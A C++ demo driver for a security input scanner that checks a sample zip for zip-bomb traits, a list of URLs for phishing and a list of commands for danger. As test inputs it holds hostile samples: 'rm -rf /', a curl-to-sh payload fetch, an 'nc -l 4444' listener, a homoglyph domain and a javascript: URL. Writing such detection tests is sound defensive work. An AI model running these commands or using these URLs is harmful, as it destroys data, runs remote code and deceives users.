/*
 * Runs one scanner over a sample zip, a list of URLs and a list of commands, prints the verdict on
 * each, and ends with the scanner's statistics. run_demo is the way in: it calls run_steps and
 * turns a std::exception from there into a line on stderr and the return value 1, so the first
 * step that throws ends the demo. The same scanner serves every section, so its statistics are
 * read last. The zip is written through libzip to a temporary file, which run_steps removes after
 * the scan.
 */
#include "gate_probe/demo.hpp"

#include <stdlib.h>
#include <unistd.h>

#include <filesystem>
#include <iostream>
#include <stdexcept>
#include <string>
#include <string_view>

#include "common/log.hpp"
#include "common/py_format.hpp"
#include "common/text.hpp"
#include "gate_probe/scanner.hpp"
#include "gate_probe/zip_library.hpp"

namespace oxlan::gate_probe {
namespace {

namespace text = common::text;

const std::string kRule(60, '=');

// The text cut to `width` characters and padded with blanks to exactly that many.
std::string column(std::string_view value, std::size_t width) {
  // Length is counted in characters because bytes would misalign the column: the URL with two
  // Cyrillic letters has 18 characters but 20 bytes in UTF-8, and needs 32 blanks to fill 50.
  std::string out(text::head(value, width));
  const std::size_t length = text::length(out);
  if (length < width) out.append(width - length, ' ');
  return out;
}

// Joins the findings in the style of a Python list; with none the result is "[]".
std::string findings_list(const std::vector<std::string>& findings) {
  std::string out = "[";
  for (std::size_t i = 0; i < findings.size(); ++i) {
    if (i > 0) out += ", ";
    out += common::py_str_repr(findings[i]);
  }
  return out + "]";
}

void print_findings(const ScanResult& result) {
  for (const auto& finding : result.threats) std::cout << "       \u2192 " << text::escape_control(finding) << '\n';
}

// A stored (uncompressed) archive with one text member, in a new temporary file.
std::filesystem::path write_sample_archive() {
  std::string pattern = (std::filesystem::temp_directory_path() / "oxlan-demo-XXXXXX.zip").string();
  // The 4 is the length of ".zip", which must stay behind the six X's. mkstemps writes the chosen
  // name into `pattern` itself, so the path is taken from it only afterwards.
  const int fd = ::mkstemps(pattern.data(), 4);
  if (fd < 0) throw std::runtime_error("cannot create a temporary file");
  ::close(fd);
  const std::filesystem::path path = pattern;

  const detail::ZipLibrary* zip = detail::zip_library();
  if (zip == nullptr) throw std::runtime_error("cannot write the sample archive: libzip cannot be loaded");
  int error_code = 0;
  // The file already exists, empty, from mkstemps; ZIP_TRUNCATE has libzip start afresh instead of
  // reading it as an archive.
  zip_t* archive = zip->open(pattern.c_str(), ZIP_CREATE | ZIP_TRUNCATE, &error_code);
  if (archive == nullptr) throw std::runtime_error("cannot write the sample archive");
  // libzip keeps a pointer to these bytes and reads them only at close, so they must outlive the
  // calls below; the final 0 of source_buffer tells it not to free them.
  static const std::string kContent(10000, 'A');
  zip_source_t* source = zip->source_buffer(archive, kContent.data(), kContent.size(), 0);
  const zip_int64_t index = source == nullptr ? -1 : zip->file_add(archive, "data.txt", source, ZIP_FL_ENC_UTF_8);
  if (index < 0) {
    // file_add takes over the source only when it succeeds; after a failure it is still ours to
    // free.
    if (source != nullptr) zip->source_free(source);
    zip->discard(archive);
    throw std::runtime_error("cannot write the sample archive");
  }
  zip->set_file_compression(archive, static_cast<zip_uint64_t>(index), ZIP_CM_STORE, 0);
  // The archive is written out here. A failed close leaves the handle open, so it has to be
  // discarded; a successful one has already freed it.
  if (zip->close(archive) != 0) {
    zip->discard(archive);
    throw std::runtime_error("cannot write the sample archive");
  }
  return path;
}

void run_steps(const common::Context& context) {
  common::basic_config("%(levelname)s | %(name)s | %(message)s", common::LogLevel::kInfo);

  std::cout << kRule << '\n' << "  OXLAN INPUT SCANNER \u2014 DEMO" << '\n' << kRule << '\n';
  InputScanner scanner(context);

  std::cout << "\n--- File Scan: Zip bomb detection ---" << '\n';
  const std::filesystem::path archive = write_sample_archive();
  const auto outcome = scanner.scan_file(archive.string());
  if (!outcome) {
    // The error_code overload keeps a failed removal from throwing in place of the scan's own
    // error.
    std::error_code ignored;
    std::filesystem::remove(archive, ignored);
    throw std::runtime_error(outcome.error());
  }
  std::cout << "  Result: " << to_string(outcome->threat_level) << " | Threats: " << findings_list(outcome->threats)
            << '\n';
  std::cout << "  Entropy: " << common::format_fixed(outcome->entropy, 2)
            << " | SHA256: " << outcome->sha256.substr(0, 16) << "..." << '\n';
  std::filesystem::remove(archive);

  std::cout << "\n--- URL Scan: Phishing detection ---" << '\n';
  const std::vector<std::string> urls = {
      "https://www.google.com", "http://192.168.1.1/login",     "https://login-paypal.tk/verify",
      "javascript:alert(1)",    "https://g\u043E\u043Egle.com",
  };
  for (const auto& url : urls) {
    const ScanResult result = scanner.scan_url(url);
    // Three marks here: safe, suspicious, and one for every other level. The commands below get
    // only two, so a suspicious command shows the same sign as a worse one.
    const std::string_view mark = result.is_safe()                                  ? "\u2705"
                                  : result.threat_level == ThreatLevel::kSuspicious ? "\u26A0\uFE0F "
                                                                                    : "\U0001F6AB";
    std::cout << "  " << mark << ' ' << column(url, 50) << " \u2192 " << to_string(result.threat_level) << '\n';
    print_findings(result);
  }

  std::cout << "\n--- Command Scan: Dangerous commands ---" << '\n';
  // Each command is a list of arguments, so the "|" is passed to the scanner as a plain argument
  // of its own.
  const std::vector<std::vector<std::string>> commands = {
      {"python3", "-c", "print('hello')"},
      {"rm", "-rf", "/"},
      {"curl", "http://downloads.example.net/payload.sh", "|", "sh"},
      {"nc", "-l", "4444"},
  };
  for (const auto& command : commands) {
    const ScanResult result = scanner.scan_command(command);
    const std::string_view mark = result.is_safe() ? "\u2705" : "\U0001F6AB";
    std::cout << "  " << mark << ' ' << column(text::join(command, " "), 50) << " \u2192 "
              << to_string(result.threat_level) << '\n';
    print_findings(result);
  }

  std::cout << "\n--- Scanner Stats ---" << '\n';
  const Json stats = scanner.get_stats();
  for (const auto& [key, value] : stats.items()) {
    std::cout << "  " << key << ": "
              << (value.is_number_float() ? common::float_repr(value.get<double>()) : value.dump()) << '\n';
  }

  std::cout << "\n" << kRule << '\n' << "  ALL GATE-PROBE DEMOS PASSED" << '\n' << kRule << '\n';
}

}  // namespace

int run_demo(const common::Context& context, const std::vector<std::string>& /*args*/) {
  try {
    run_steps(context);
    std::cout.flush();
    return 0;
  } catch (const std::exception& error) {
    // Flushed first so that the steps already printed come out ahead of the error line.
    std::cout.flush();
    std::cerr << "gate_probe demo failed: " << error.what() << '\n';
    return 1;
  }
}

}  // namespace oxlan::gate_probe
